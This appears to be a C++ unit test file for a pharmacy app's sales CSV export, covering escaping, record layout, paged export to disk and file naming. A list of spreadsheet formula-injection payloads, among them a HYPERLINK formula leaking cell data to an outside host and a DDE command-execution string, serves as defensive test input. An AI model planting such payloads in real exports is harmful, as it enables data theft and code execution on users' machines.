/*
 * Tests the sales CSV builder and its file export: field escaping, the header-and-records layout,
 * cells a spreadsheet would evaluate, paged export to disk and the suggested file name. Small
 * helpers read a file back and parse CSV the way a spreadsheet does, so the assertions compare
 * cells rather than raw bytes. Builder tests feed SaleSummary values made by sale(). Store-backed
 * tests seed a database through TestStore or ExportStore, then list or export its sales.
 */
#include "core/receipts/sales_csv.h"
#include "core/receipts/sales_csv_export.h"
#include "core/util/errors.h"
#include "fixtures/backup_fixture.h"
#include "fixtures/sales_fixture.h"
#include "fixtures/test_store.h"

#include <gtest/gtest.h>

#include <filesystem>
#include <fstream>
#include <iterator>
#include <string>
#include <vector>

namespace tallymed {
namespace {

// Reads the whole file in binary mode so line endings come back byte for byte; if the file cannot
// be opened, the string is empty.
std::string readText(const std::filesystem::path& p) {
    std::ifstream in(p, std::ios::binary);
    return std::string(std::istreambuf_iterator<char>(in), {});
}

// The id is the receipt number with an "id-" prefix, so each test only has to pick a unique
// number.
SaleSummary sale(const std::string& number, const DateTime& at, double total, const std::string& method,
                 std::optional<std::string> reference, std::int64_t items) {
    return SaleSummary{"id-" + number, number, at, total, method, std::move(reference), items};
}

TEST(SalesCsv, EscapesOnlyFieldsThatNeedIt) {
    // Quoting happens only for a comma, double quote, line feed or carriage return, and an inner
    // quote is doubled, so a lone quote becomes four quote characters; empty and non-ASCII text
    // pass unchanged.
    const std::vector<std::pair<std::string, std::string>> cases = {
        {"MP240105.1234", "MP240105.1234"},
        {"", ""},
        {"ref, with comma", "\"ref, with comma\""},
        {"say \"hi\"", "\"say \"\"hi\"\"\""},
        {"\"", "\"\"\"\""},
        {"two\nlines", "\"two\nlines\""},
        {"carriage\rreturn", "\"carriage\rreturn\""},
        {"Paracétamol 500mg", "Paracétamol 500mg"},
    };
    for (const auto& [field, expected] : cases) {
        EXPECT_EQ(escapeCsv(field), expected) << field;
    }
}

TEST(SalesCsv, HeaderThenOneRecordPerSaleWithoutATrailingLineBreak) {
    // With no sales the output is the header alone, with no line break after it.
    EXPECT_EQ(buildSalesCsv({}), "Receipt,Date,Payment method,Reference,Items,Total");

    const std::vector<SaleSummary> sales = {
        sale("HLP-T1-20240105-0002", DateTime{2024, 1, 5, 14, 3, 59, 999000}, 1234.5, "MTN MoMo", "0244, \"A\"", 3),
        sale("HLP-T1-20240105-0001", DateTime{2024, 1, 5, 8, 0, 0}, 7.5, "Cash", std::nullopt, 0),
        sale("HLP-T1-20231231-0007", DateTime{2023, 12, 31, 23, 59, 0}, 1000000, "Bank Transfer", "TRX9", 12),
    };
    // Dates print as day/month/year and hour:minute, with seconds and fractions dropped, so
    // 14:03:59.999 prints 14:03; totals get two decimals, so 1234.5 prints 1234.50; a missing
    // reference leaves an empty cell; records keep the input order.
    EXPECT_EQ(buildSalesCsv(sales), "Receipt,Date,Payment method,Reference,Items,Total\n"
                                    "HLP-T1-20240105-0002,05/01/2024 14:03,MTN MoMo,\"0244, \"\"A\"\"\",3,1234.50\n"
                                    "HLP-T1-20240105-0001,05/01/2024 08:00,Cash,,0,7.50\n"
                                    "HLP-T1-20231231-0007,31/12/2023 23:59,Bank Transfer,TRX9,12,1000000.00");
}

// Reads CSV as a spreadsheet program does (RFC 4180: quoted fields, doubled quotes, line feed
// between records), so the tests check the cells an accountant would actually get.
std::vector<std::vector<std::string>> readCsv(const std::string& text) {
    // Starts with one open record, so the last record, which has no trailing line feed, is still
    // collected by the final push.
    std::vector<std::vector<std::string>> records(1);
    std::string cell;
    bool quoted = false;
    for (std::size_t i = 0; i < text.size(); ++i) {
        const char c = text[i];
        if (quoted) {
            // Inside quotes, a doubled quote is one literal quote and skips its second half; a
            // single quote ends the quoted part, and later characters join the same cell.
            if (c == '"' && i + 1 < text.size() && text[i + 1] == '"') {
                cell += '"';
                ++i;
            } else if (c == '"') {
                quoted = false;
            } else {
                cell += c;
            }
        } else if (c == '"') {
            quoted = true;
        } else if (c == ',') {
            records.back().push_back(std::move(cell));
            cell.clear();
        } else if (c == '\n') {
            records.back().push_back(std::move(cell));
            cell.clear();
            records.emplace_back();
        } else {
            cell += c;
        }
    }
    // Flushes the last cell, so empty input gives one record holding one empty cell.
    records.back().push_back(std::move(cell));
    return records;
}

// What a spreadsheet would run as a formula rather than show.
bool runsAsFormula(const std::string& cell) {
    // A cell counts as a formula if it starts with =, +, -, @, tab or carriage return; an empty
    // cell never does.
    return !cell.empty() && std::string("=+-@\t\r").find(cell.front()) != std::string::npos;
}

// The stored text got back from a cell: one leading apostrophe is the text mark.
std::string shownText(const std::string& cell) { return !cell.empty() && cell.front() == '\'' ? cell.substr(1) : cell; }

// Texts that start with a formula character, already begin with the apostrophe mark, or carry
// commas, quotes and line feeds that must survive quoting.
const std::vector<std::string> hostileTexts = {
    "=HYPERLINK(\"http://x.example/?\"&A1,\"Click\")",
    "+cmd|' /C calc'!A0",
    "-2+3",
    "@SUM(A1:A9)",
    "\t=1+1",
    "\r=1+1",
    "'already quoted",
    "=1,\"2\"\n3",
    "+233 24 000 0000",
};

TEST(SalesCsv, TextCellsThatASpreadsheetWouldRunGoOutAsTextAndReadBackWhole) {
    std::vector<SaleSummary> sales;
    // Each sale takes its method from the next entry, wrapping at the end, so every text lands in
    // the receipt, method and reference columns across the rows.
    for (std::size_t i = 0; i < hostileTexts.size(); ++i) {
        // The method name is stored text too (merged from another workstation, say).
        sales.push_back(sale(hostileTexts[i], DateTime{2024, 1, 5, 8, 0, 0}, -12.5,
                             hostileTexts[(i + 1) % hostileTexts.size()], hostileTexts[i], 1));
    }
    const auto records = readCsv(buildSalesCsv(sales));
    // One record per sale plus the header shows that embedded line feeds stayed inside quotes.
    ASSERT_EQ(records.size(), sales.size() + 1);
    for (std::size_t i = 0; i < sales.size(); ++i) {
        const auto& cells = records[i + 1];
        ASSERT_EQ(cells.size(), 6u) << i;
        // Receipt, method and reference are the stored text columns; the date column is built from
        // a DateTime.
        for (std::size_t c : {0u, 2u, 3u}) {
            EXPECT_FALSE(runsAsFormula(cells[c])) << cells[c];
        }
        // The text mark is added only where a spreadsheet needs it, so everything reads back.
        EXPECT_EQ(shownText(cells[0]), sales[i].receiptNumber);
        EXPECT_EQ(shownText(cells[2]), sales[i].paymentMethod);
        EXPECT_EQ(shownText(cells[3]), *sales[i].paymentReference);
        // Amounts stay numbers, a negative one (a refund merged from elsewhere, say) included.
        EXPECT_EQ(cells[4], "1");
        EXPECT_EQ(cells[5], "-12.50");
    }
    // Text without a leading formula character is left as is, while a leading apostrophe is
    // doubled, so shownText strips only the added mark.
    EXPECT_EQ(csvTextField("A1"), "A1");
    EXPECT_EQ(csvTextField("'quoted"), "''quoted");
}

TEST(SalesCsv, ExportOfAHostilePharmacyNameAndReferenceRunsNothing) {
    test::TestStore s;
    s.open();
    const std::string hostileName = "=HYPERLINK(\"http://x.example/\",\"Click\")";
    s.db->completeSetup(AdminSetupInput{"Ama Mensah", "admin", "secret1"}, "T1",
                        PharmacySetupInput{hostileName, "", "", "", "", "", ""});
    const Pharmacy pharmacy = *s.db->loadPharmacy();
    const AppUser admin = *s.db->loadCurrentUser();
    const std::string productId = test::insertProductRow(*s.db, pharmacy.id, "Cough Syrup");
    test::insertBatchRow(*s.db, pharmacy.id, test::BatchRow{"b1", productId, 10});
    s.tick();
    const auto receipt = s.db->completeSale(admin, "T1", {test::cartLine(productId, "Cough Syrup", 1, 5)},
                                            test::mobileMoneyPayment(5, hostileTexts[1]), pharmacy, pharmacy.id);
    // Guards the premise: the generated receipt number must begin with a formula character for
    // this check to cover it.
    ASSERT_TRUE(runsAsFormula(receipt.sale.receiptNumber)) << "the fixture no longer shows the fault";

    const auto records = readCsv(buildSalesCsv(s.db->listSales(pharmacy.id)));
    ASSERT_EQ(records.size(), 2u);
    // Every cell of the single sale, date and amounts included, must be inert.
    for (const auto& cell : records[1]) {
        EXPECT_FALSE(runsAsFormula(cell)) << cell;
    }
    EXPECT_EQ(shownText(records[1][0]), receipt.sale.receiptNumber);
    EXPECT_EQ(shownText(records[1][3]), hostileTexts[1]);
}

// A set-up pharmacy with more completed sales than one page of the export, and voided ones.
struct ExportStore : test::SetUpStore {
    // Enough completed sales to span more than one export page, so paging and progress reporting
    // are exercised.
    static constexpr int completed = 2105;
    ExportStore() {
        db->transaction([&] {
            for (int i = 0; i < completed; ++i) {
                // Ties on the date as well: the pages must neither repeat nor skip one.
                const std::string date = "2024-01-05T" + std::string(i % 7 == 0 ? "08" : "09") + ":" +
                                         std::to_string(10 + (i / 60) % 50) + ":00.000";
                test::insertSaleRow(*db, pharmacy.id, admin.id, "s" + std::to_string(i),
                                    "HLP-T1-" + std::to_string(100000 + i), date);
            }
            // The voided sale must stay out of the export; the progress total counts only
            // completed sales.
            test::insertSaleRow(*db, pharmacy.id, admin.id, "void", "HLP-T1-VOID", "2024-01-05T10:00:00.000",
                                "voided");
        });
    }
    std::filesystem::path destination() const { return dir / "sales.csv"; }
};

TEST(SalesCsvExport, WritesThePagesAsOneTextEqualToTheWholeListing) {
    ExportStore s;
    std::vector<std::pair<std::int64_t, std::int64_t>> progress;
    // The callback records each (written, total) pair and returns true to continue.
    ASSERT_TRUE(exportSalesCsv(s.filePath(), s.pharmacy.id, s.destination(), [&](std::int64_t written, std::int64_t total) {
        progress.emplace_back(written, total);
        return true;
    }));
    EXPECT_EQ(readText(s.destination()), buildSalesCsv(s.db->listSales(s.pharmacy.id)));
    // Exactly two progress calls: the first with fewer rows written, the last with all 2105 of
    // 2105.
    ASSERT_EQ(progress.size(), 2u);
    EXPECT_EQ(progress.back(), std::make_pair(std::int64_t{ExportStore::completed}, std::int64_t{ExportStore::completed}));
    EXPECT_LT(progress.front().first, progress.back().first);
}

TEST(SalesCsvExport, ACancelledOrFailedExportLeavesNoPartFileAndTheEarlierFileWhole) {
    ExportStore s;
    // Seeds an earlier export that a cancelled run must leave untouched.
    std::ofstream(s.destination(), std::ios::binary) << "earlier export";
    // Returning false cancels the run; the export then reports false rather than throwing.
    EXPECT_FALSE(exportSalesCsv(s.filePath(), s.pharmacy.id, s.destination(), [](std::int64_t, std::int64_t) {
        return false;
    }));
    EXPECT_EQ(readText(s.destination()), "earlier export");

    // A folder that does not exist: the file cannot even be started.
    const auto nowhere = s.dir / "missing" / "sales.csv";
    try {
        exportSalesCsv(s.filePath(), s.pharmacy.id, nowhere, [](std::int64_t, std::int64_t) { return true; });
        FAIL() << "no failure";
    } catch (const StateError& e) {
        // The message carries only the file's base name plus the system error text.
        EXPECT_EQ(e.message(), "Could not save sales.csv: No such file or directory.");
    }
    // The folder may hold only the earlier export and the database file, so no temporary file may
    // be left behind.
    EXPECT_EQ(test::folderEntries(s.dir.path()), (std::vector<std::string>{"sales.csv", AppDatabase::fileName}))
        << "no partial file left beside the export";
}

TEST(SalesCsv, SuggestedFileNameCarriesTheCompactDate) {
    // The name uses year, month and day with no separators, and the time of day is ignored.
    EXPECT_EQ(salesCsvFileName(DateTime{2024, 1, 5, 17, 45, 0}), "tallymed-sales-20240105.csv");
    EXPECT_EQ(salesCsvFileName(DateTime{2025, 12, 31}), "tallymed-sales-20251231.csv");
}

} // namespace
} // namespace tallymed
